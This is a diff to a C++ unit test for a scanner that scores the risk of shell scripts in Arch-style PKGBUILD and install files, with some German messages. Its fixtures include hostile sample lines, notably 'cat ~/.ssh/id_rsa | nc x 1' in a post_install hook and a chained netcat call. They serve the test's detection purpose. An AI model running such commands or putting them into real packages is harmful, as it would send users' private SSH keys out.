@@ -73,11 +73,21 @@ TEST(TrustPatterns, WhatHitsAndWhatItCosts) {
         {"ruby -c x; nc y", 80, 2, 0},
         {"python3 -m venv", 100, 0, 0},
     };
+    // What the patterns find and cost, beside what the flow analysis finds
+    // in the same text (a download at the top level is a network access).
     for (const Case& c : cases) {
         const ShellAnalysis a = scorer().analyze_shell_script(c.text);
-        EXPECT_EQ(a.category.score, c.score) << c.text;
-        EXPECT_EQ(a.warnings.size(), c.warnings) << c.text;
-        EXPECT_EQ(a.risks.size(), c.risks) << c.text;
+        std::uint32_t cost = 0;
+        std::size_t warnings = 0, risks = 0;
+        for (const trust::Finding& f : a.findings) {
+            const trust::Rule* rule = trust::find_rule(f.rule);
+            if (!f.counted() || rule == nullptr || rule->pattern.empty()) continue;
+            cost += f.penalty;
+            ++(f.risk ? risks : warnings);
+        }
+        EXPECT_EQ(cost >= 100 ? 0u : 100u - cost, c.score) << c.text;
+        EXPECT_EQ(warnings, c.warnings) << c.text;
+        EXPECT_EQ(risks, c.risks) << c.text;
     }
 }
 
@@ -178,10 +188,12 @@ TEST(TrustPatterns, OtherBuildFilesAreScoredTogetherWithThePkgbuild) {
                                 "  cat ~/.ssh/id_rsa | nc x 1\n}\n# SKIP\n";
     const trust::ScriptFile others[] = {{"foo.install", install}};
     const ShellAnalysis a = scorer().analyze_shell_script(pkgbuild, others);
-    ASSERT_EQ(a.risks.size(), 1u);
+    ASSERT_EQ(a.risks.size(), 2u);
     EXPECT_TRUE(risk_text(a.risks[0]).starts_with(
         "Verdächtiges npm/bun install (foo.install) (Kontext: ...post_install() {\\n  npm install"))
         << risk_text(a.risks[0]);
+    // pacman runs the install file as root: no network there.
+    EXPECT_EQ(risk_text(a.risks[1]), "Netzwerkzugriff (nc x) in einer Install-Datei (foo.install:3, post_install())");
     ASSERT_EQ(a.warnings.size(), 4u);
     // Rule by rule, each over the PKGBUILD and then the other files; the
     // first hit of each command pattern in whichever file has one.
